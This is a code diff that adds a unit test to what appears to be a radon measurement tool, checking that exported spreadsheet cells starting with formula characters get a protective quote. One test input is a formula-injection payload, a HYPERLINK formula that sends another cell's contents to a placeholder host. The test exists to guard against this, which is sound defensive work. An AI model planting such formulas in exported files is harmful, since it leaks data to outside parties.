@@ -388,6 +388,69 @@ TEST(ConfigurationListing, RefusesARecordNoWaterSampleHas) {
               "a.wsa,100,0,1.00,Luftfrei,\n");
 }
 
+TEST(SampleSheet, ACarriedCellASpreadsheetWouldRunAsAFormulaGetsAQuote) {
+    const struct {
+        const char *cell, *written;
+    } rows[] = {
+        {"\"=HYPERLINK(\"\"http://x/?leak=\"\"&B2;\"\"a\"\")\"",
+         "\"'=HYPERLINK(\"\"http://x/?leak=\"\"&B2;\"\"a\"\")\""},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"+A1", "'+A1"},
+        {"-A1", "'-A1"},
+        {"-", "'-"},
+        {"\tx", "'\tx"},
+        {"\"\rx\"", "\"'\rx\""},
+        // Numbers stay, a negative one too, as do texts a spreadsheet reads
+        // as texts.
+        {"-5", "-5"},
+        {"+1.5E3", "+1.5E3"},
+        {"\t-2", "\t-2"},
+        {" =1", "\" =1\""},
+        {"'=1", "'=1"},
+        {"a=b", "a=b"},
+    };
+    for (const auto& row : rows) {
+        SheetOptions options;
+        options.keepRows = true;
+        const SheetResults results =
+            EvaluateSheet(std::string(Required) + ",notes\nW1,100,130,1,22,1000," + row.cell + "\n",
+                          options, NoConfigurations);
+        EXPECT_EQ(results.results, std::string(Required) + ",notes," + Results +
+                                       "\nW1,100,130,1,22,1000," + row.written +
+                                       ",1.541,1.541,,,,,,\n")
+            << row.cell;
+    }
+    // Read with the sheet's separator; a column the evaluation reads is
+    // carried as well, and the report keeps the cell as typed.
+    SheetOptions options;
+    options.keepRows = true;
+    const SheetResults results = EvaluateSheet(
+        "sample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
+        "displayed_concentration_bq_m3;=note\n=W1;100;130;1;22;-1000,5;-1,5\n-W2;100;130;1;22;"
+        "1000;-1.5\n",
+        options, NoConfigurations);
+    EXPECT_EQ(results.results,
+              "sample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
+              "displayed_concentration_bq_m3;'=note;conversion_factor;water_concentration_bq_l;"
+              "decay_factor;water_concentration_at_sampling_bq_l;standard_uncertainty_bq_l;"
+              "expanded_uncertainty_bq_l;water_concentration_at_sampling_pci_l;error\n"
+              "'=W1;100;130;1;22;-1000,5;-1,5;1,541;-1,542;;;;;;\n"
+              "'-W2;100;130;1;22;1000;'-1.5;1,541;1,541;;;;;;\n");
+    ASSERT_EQ(results.rows.size(), 2U);
+    EXPECT_EQ(results.rows[0].sample, "=W1");
+    EXPECT_EQ(results.rows[1].sample, "-W2");
+
+    // An error that starts with what the sheet held, a configuration's name,
+    // is guarded alike.
+    const ConfigurationSource missing = [](const std::string&) -> TConfigurationRecord {
+        throw EInOutError(FileNotFoundCode);
+    };
+    EXPECT_EQ(Evaluated(std::string(Required) + ",configuration\nW1,,,,22,1000,=x.wsa\n", missing)
+                  .results,
+              std::string(Required) + ",configuration," + Results +
+                  "\nW1,,,,22,1000,'=x.wsa,,,,,,,,'=x.wsa: Datei nicht gefunden.\n");
+}
+
 TEST(SampleSheet, CarriesACellOfAMillionCharacters) {
     const std::string huge = Repeated("Radon", 200000);
     const SheetResults results =
